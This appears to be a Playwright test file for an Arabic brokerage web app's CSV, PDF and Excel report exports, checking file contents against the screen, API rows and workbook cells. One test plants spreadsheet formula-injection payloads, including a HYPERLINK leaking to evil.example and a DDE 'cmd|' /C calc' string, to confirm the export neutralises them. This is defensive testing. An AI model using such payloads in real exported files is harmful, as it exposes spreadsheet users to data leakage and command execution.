/*
 * Presses the export buttons in a browser and holds each result against a second source: the cards
 * on the page, the rows the API returns, or rows planted on the server beforehand. CSV downloads
 * go through one helper, which captures the file, rejects formula cells and returns both the raw
 * bytes and the parsed records. That parsed CSV then serves as the reference for the Excel
 * workbook. Order matters: rows are planted before the report opens, and listeners are in place
 * before the click that sets them off.
 */
import { readFileSync } from 'node:fs';

import { type Page } from '@playwright/test';

import { formulaCells, parseCsv, readCells, splitOnEverySeparator } from '../test/support/csv_records';
import { readXlsx } from '../test/support/xlsx_cells';

import { DEMO, arrangeRows, resetServer, watchConsole } from './support/app';
import { expect, test } from './support/day';
import { catchPrints, printedSoFar } from './support/print_dialog';
import { ACCOUNTS, apiSession, markScroller, openReport, reportRows, reportScroller, todayInApp, wire } from './support/reports';

// The export buttons of the web app: the CSV downloads, the PDF page goes to
// the browser's print dialog. Every downloaded CSV is read both ways, split on
// commas and split on semicolons (as spreadsheets in Arabic and many European
// locales read it), and no cell of it may be a formula either way.

const CSV_BUTTON = 'تصدير CSV للتقرير';
const PDF_BUTTON = 'تصدير PDF للتقرير';
/**
 * The UTF-8 byte order mark. Excel goes by it to read a CSV as UTF-8; without it, Arabic text can
 * open garbled.
 */
const BOM = [0xef, 0xbb, 0xbf];

/**
 * Read once when the module loads, so that file names, API queries and planted entry dates agree
 * on one day.
 */
const today = todayInApp();
const pad2 = (n: number) => String(n).padStart(2, '0');
/**
 * Months count from 1 here, unlike in a JavaScript Date: { year: 2026, month: 3, day: 7 } gives
 * 2026-03-07.
 */
const fileDay = (d: { year: number; month: number; day: number }) => `${d.year}-${pad2(d.month)}-${pad2(d.day)}`;
const firstOfMonth = { ...today, day: 1 };
const firstOfYear = { ...today, month: 1, day: 1 };

/**
 * Texts as drawn, so amounts keep their sign and thousands separators. journalNo has lost its
 * leading # and is empty when the card shows no number.
 */
interface ScreenEntry {
  date: string;
  type: string;
  description: string;
  journalNo: string;
  amount: string;
  balance: string;
}

/**
 * Every entry card of the statement, top to bottom. The list builds cards only
 * as they come into view and reuses them, so it is scrolled through and each
 * card is keyed by where it sits in the whole list.
 */
async function statementOnScreen(page: Page): Promise<ScreenEntry[]> {
  await markScroller(page);
  // Keyed by offset, so a card met again in an overlapping step replaces its own entry instead of
  // counting twice.
  const seen = new Map<number, ScreenEntry>();
  const scroller = reportScroller(page);
  await scroller.evaluate((element) => (element.scrollTop = 0));
  // The cap stops a list whose end is not reached from looping on: 200 steps of half a screen
  // cover about 100 screens.
  for (let step = 0; step < 200; step++) {
    // Gives the list time to draw the cards of the new scroll position before they are read.
    await page.waitForTimeout(80);
    const cards = await scroller.evaluate((element) => {
      // Turns viewport positions into offsets that scrolling does not change. With the scroller's
      // top at 100 and scrollTop 600, origin is -500, so a card drawn at 340 sits at 840.
      const origin = element.getBoundingClientRect().top - element.scrollTop;
      return Array.from(element.querySelectorAll<HTMLElement>('[data-testid="statement-row"]'))
        .filter((card) => card.getBoundingClientRect().height > 0)
        .map((card) => ({
          at: Math.round(card.getBoundingClientRect().top - origin),
          // What is drawn, without the text written for screen readers only; icons are
          // glyphs of the icon font (private-use characters), not text.
          lines: (card.querySelector<HTMLElement>('[aria-hidden="true"]') ?? card).innerText
            .split('\n')
            .map((line) => line.replace(/\p{Co}/gu, '').trim())
            .filter(Boolean),
          amount: card.querySelector('[data-testid="statement-amount"]')?.textContent ?? '',
          balance: card.querySelector('[data-testid="statement-row-balance"]')?.textContent ?? '',
        }));
    });
    for (const { at, lines, amount, balance } of cards) {
      // The date line divides the card: what stands before it is the type, what follows is the
      // description and the journal number.
      const dateAt = lines.findIndex((line) => /^\d{4}-\d{2}-\d{2}$/.test(line));
      // The balance after the entry is drawn under its amount, with its label.
      const rest = lines.slice(dateAt + 1).filter((line) => line !== amount && line !== balance && line !== 'الرصيد');
      // Just the last remaining line may be the journal number, so a line such as "#12" higher up
      // stays part of the description.
      const numbered = rest.length > 0 && /^#\d+$/.test(rest[rest.length - 1]);
      seen.set(at, {
        type: lines.slice(0, dateAt).join(' '),
        date: lines[dateAt],
        description: (numbered ? rest.slice(0, -1) : rest).join(' '),
        journalNo: numbered ? rest[rest.length - 1].slice(1) : '',
        amount,
        balance,
      });
    }
    // The end is tested before scrolling on, when the cards of this position have already been
    // read. One pixel of tolerance absorbs fractional scroll positions, and moving by half a
    // screen makes successive readings overlap.
    const atEnd = await scroller.evaluate((element) => {
      const end = element.scrollTop + element.clientHeight >= element.scrollHeight - 1;
      element.scrollTop += element.clientHeight / 2;
      return end;
    });
    if (atEnd) break;
  }
  await scroller.evaluate((element) => (element.scrollTop = 0));
  // Reused cards need not stand in the document in the order they are drawn, so the offsets decide
  // the order.
  return [...seen.entries()].sort(([a], [b]) => a - b).map(([, entry]) => entry);
}

async function download(page: Page) {
  // The wait starts before the click; a download that began at once would otherwise be missed.
  const started = page.waitForEvent('download');
  await page.getByRole('button', { name: CSV_BUTTON }).click();
  const file = await started;
  const bytes = readFileSync(await file.path());
  const text = bytes.toString('utf8');
  expect(formulaCells(text), `${file.suggestedFilename()}: cells a spreadsheet would run`).toEqual([]);
  // The mark is removed before parsing, or it would stick to the first header name and break
  // lookups by column.
  return { name: file.suggestedFilename(), bytes, text, records: parseCsv(text.replace(/^\uFEFF/, '')) };
}

test.beforeEach(async ({ page }) => {
  await resetServer(page);
});

test("the statement's CSV holds exactly the entries the screen shows", async ({ page }) => {
  const console = watchConsole(page);
  await openReport(page, '/statement');
  await expect(page.getByTestId('statement-balance-value')).toBeVisible();
  const shown = await statementOnScreen(page);
  // Keeps the comparison below from passing on two nearly empty lists.
  expect(shown.length).toBeGreaterThan(3);

  const csv = await download(page);
  expect(csv.name).toBe(`statement_${fileDay(firstOfMonth)}_${fileDay(today)}.csv`);
  expect([...csv.bytes.subarray(0, 3)]).toEqual(BOM);
  expect(csv.bytes.includes('\r\n')).toBe(true);

  const [header, ...rows] = csv.records;
  expect(header).toEqual(['التاريخ', 'النوع', 'البيان', 'رقم القيد', 'مدين', 'دائن', 'المبلغ', 'الرصيد', 'عدد الأوراق', 'معدل السعر']);
  // Safe from -1 for the names used below, since the whole header has just been compared.
  const column = (name: string) => header.indexOf(name);
  expect(rows).toHaveLength(shown.length);
  // The file holds plain numbers, so the screen's plus signs and commas are dropped first:
  // "+1,250.00" must equal "1250.00", while a minus sign stays and must match.
  rows.forEach((row, i) => {
    expect({
      date: row[column('التاريخ')],
      type: row[column('النوع')],
      description: row[column('البيان')],
      journalNo: row[column('رقم القيد')],
      amount: row[column('المبلغ')],
      balance: row[column('الرصيد')],
    }).toEqual({ ...shown[i], amount: shown[i].amount.replace(/[+,]/g, ''), balance: shown[i].balance.replace(/[+,]/g, '') });
  });

  // The balance card shows the last entry's balance without its sign.
  const balance = rows[rows.length - 1][column('الرصيد')];
  // The CSV value is brought to the card's format: "-1250.5" becomes "1,250.50".
  await expect(page.getByTestId('statement-balance-value')).toHaveText(
    Number(balance.replace('-', '')).toLocaleString('en-US', { minimumFractionDigits: 2, maximumFractionDigits: 2 }),
  );
  expect(console.filter((line) => line.startsWith('pageerror') || line.startsWith('error'))).toEqual([]);
});

test('each report downloads under its own name with one line per row the server sent', async ({ page }) => {
  const session = await apiSession(page);
  // Each entry ties a page to the API call that feeds the comparison and to the expected file
  // name. The summary covers January 1 to today, so its name carries two days; the others carry
  // one.
  const reports = [
    {
      path: '/home',
      api: '/api/cust/GetPortfolio',
      query: { custid: session.custId, toDate: wire(today), office: '6' },
      name: `portfolio_${fileDay(today)}.csv`,
    },
    {
      path: '/portfolio-summary',
      api: '/api/cust/GetPortfolioSummary',
      query: { custid: session.custId, strToDate: wire(firstOfYear), toDate: wire(today), office: '6' },
      name: `portfolio_summary_${fileDay(firstOfYear)}_${fileDay(today)}.csv`,
    },
    {
      path: '/closing-prices',
      api: '/api/cust/GetClose',
      query: { strToDate: wire(today), office: '6' },
      name: `closing_prices_${fileDay(today)}.csv`,
    },
  ];
  await openReport(page, '/statement');
  for (const report of reports) {
    await test.step(report.name, async () => {
      await page.goto(report.path);
      await expect(page.getByRole('button', { name: CSV_BUTTON })).toBeVisible();
      const csv = await download(page);
      expect(csv.name).toBe(report.name);
      const rows = await reportRows(page, session, report.api, report.query);
      // One record more than the server's rows, for the header.
      expect(csv.records).toHaveLength(rows.length + 1);
      const width = csv.records[0].length;
      // Equal widths show that no comma inside a text has split a field in two.
      expect(csv.records.every((record) => record.length === width)).toBe(true);
    });
  }
});

test('texts with formulas after semicolons and line breaks download safe in every spreadsheet locale, every character kept', async ({
  page,
}) => {
  // The texts put =, +, - or @ right after a semicolon, a line break or a quote, where another way
  // of splitting would start a new cell. The last one ends in a semicolon, leaving an empty piece
  // behind it.
  const entries = [
    { type: 'بيع;+1', description: 'بيع;=HYPERLINK("http://evil.example/?leak=1";"اضغط هنا")' },
    { type: 'شراء', description: 'شراء;+1;-2;@SUM(A1:A9);\tcmd' },
    { type: 'إيداع', description: "سطر أول\n=1+1\r\n-2+3+cmd|' /C calc'!A0" },
    { type: 'رسوم', description: '"مقتبس";"=2"' },
    { type: 'سحب', description: 'في آخره;' },
  ];
  const journalNo = (i: number) => 99100 + i;
  // The index is the last digit of the minute, 10:00 to 10:04, so this pattern gives valid times
  // for up to ten entries.
  await arrangeRows(
    page,
    '/api/cust/GetStatement',
    entries.map((entry, i) => ({
      JournalNo: journalNo(i),
      JournalDate: `${fileDay(today)}T10:0${i}:00`,
      ArabicTypeOfJournal: entry.type,
      EnglishTypeOfJournal: 'Fees',
      Description: entry.description,
      Description_E: '',
      Debit: 1.5,
      Credit: 0,
      NumberOfSecurities: 0,
      CurrentBalance: 1000 - i,
      StartPeriodBalance: 1000,
      TotalSell: 0,
      TotalBuy: 0,
    })),
  );
  await openReport(page, '/statement');
  await expect(page.getByTestId('statement-balance-value')).toBeVisible();
  const csv = await download(page);

  // Split on commas: each text whole, the guard's apostrophes its only addition.
  const [header, ...rows] = csv.records;
  // Rows are found by journal number, so neither their order nor other entries in the file matter.
  for (const [i, entry] of entries.entries()) {
    const row = rows.find((r) => r[header.indexOf('رقم القيد')] === String(journalNo(i)));
    expect(row, `entry ${journalNo(i)}`).toBeDefined();
    // Apostrophes go from both sides, because the third description has some of its own besides
    // those the guard adds.
    const unguarded = (text: string) => text.replace(/'/g, '');
    expect(unguarded(row![header.indexOf('البيان')])).toBe(unguarded(entry.description));
    expect(unguarded(row![header.indexOf('النوع')])).toBe(unguarded(entry.type));
  }
  // Split on semicolons, with quotes at the start of a cell or with none: what follows a semicolon or a line break is guarded.
  const body = csv.text.replace(/^\uFEFF/, '');
  for (const cells of [readCells(body, ';').flat(), splitOnEverySeparator(body, ';')]) {
    expect(cells.some((cell) => cell.startsWith("'=HYPERLINK("))).toBe(true);
    expect(cells.some((cell) => cell.startsWith("'=1+1"))).toBe(true);
    expect(cells.some((cell) => cell.startsWith("'-2+3+cmd|"))).toBe(true);
    // Commas do not end a cell here, so the type "بيع;+1" leaves a cell that begins with the
    // guarded +1 and runs on into the next column.
    expect(cells.some((cell) => cell.startsWith("'+1,"))).toBe(true);
  }
});

test('a report without rows offers no export', async ({ page }) => {
  await openReport(page, '/statement', { account: ACCOUNTS.omar });
  // Waiting for the empty state comes first: the zero counts below would also hold on a page still
  // loading.
  await expect(page.getByTestId('report-empty')).toBeVisible();
  await expect(page.getByRole('button', { name: CSV_BUTTON })).toHaveCount(0);
  await expect(page.getByRole('button', { name: PDF_BUTTON })).toHaveCount(0);
});

test("the PDF opens the print dialog on the report's page, set in the bundled Cairo, named after the report", async ({ page }) => {
  await openReport(page, '/statement');
  await expect(page.getByTestId('statement-balance-value')).toBeVisible();
  // Must be in place before the click, so that the print call is recorded.
  await catchPrints(page);
  await page.getByRole('button', { name: PDF_BUTTON }).click();
  await expect.poll(async () => (await printedSoFar(page)).length).toBe(1);
  const [printed] = await printedSoFar(page);
  // No extension here: browsers offer the document's title as the name of the saved PDF.
  expect(printed.title).toBe(`statement_${fileDay(firstOfMonth)}_${fileDay(today)}`);
  expect(printed.cairo).toBe('400,700');
  expect(printed.logo).toBe(true);
  expect(printed.sheets).toBeGreaterThan(0);
  expect(printed.text).toContain('كشف الحساب');
  expect(printed.text).toContain(DEMO.fullName);
  expect(printed.text).toContain(await page.getByTestId('statement-balance-value').innerText());
  // The app takes its own title back once the dialog has closed.
  await expect(page).not.toHaveTitle(printed.title);
  await expect(page.getByRole('button', { name: PDF_BUTTON })).toBeEnabled();
});

test("the Excel export downloads the workbook of the CSV's rows in typed cells", async ({ page }) => {
  await openReport(page, '/statement');
  await expect(page.getByTestId('statement-balance-value')).toBeVisible();
  const csv = await download(page);
  const started = page.waitForEvent('download');
  await page.getByRole('button', { name: 'تصدير Excel للتقرير' }).click();
  const file = await started;
  expect(file.suggestedFilename()).toBe(csv.name.replace(/\.csv$/, '.xlsx'));
  const sheet = readXlsx(readFileSync(await file.path()));
  const [header, ...rows] = csv.records;
  // Index 0 gives A and 7 gives H. Single letters reach 26 columns, enough for the statement's
  // ten.
  const column = (c: number) => String.fromCharCode(65 + c);
  expect(header.map((_, c) => sheet.cells.get(`${column(c)}1`)?.value)).toEqual(header);
  // The balance after each entry, row by row, as a number of the CSV's value.
  const balance = header.indexOf('الرصيد');
  // Sheet rows count from 1 and the header takes the first, so record 0 is in row 2. Checking the
  // kind as well makes a balance stored as text fail, and Number() lets "1000.00" equal "1000".
  expect(rows.map((_, r) => sheet.cells.get(`${column(balance)}${r + 2}`)).map((cell) => [cell?.kind, Number(cell?.value)])).toEqual(
    rows.map((row) => ['number', Number(row[balance])]),
  );
});
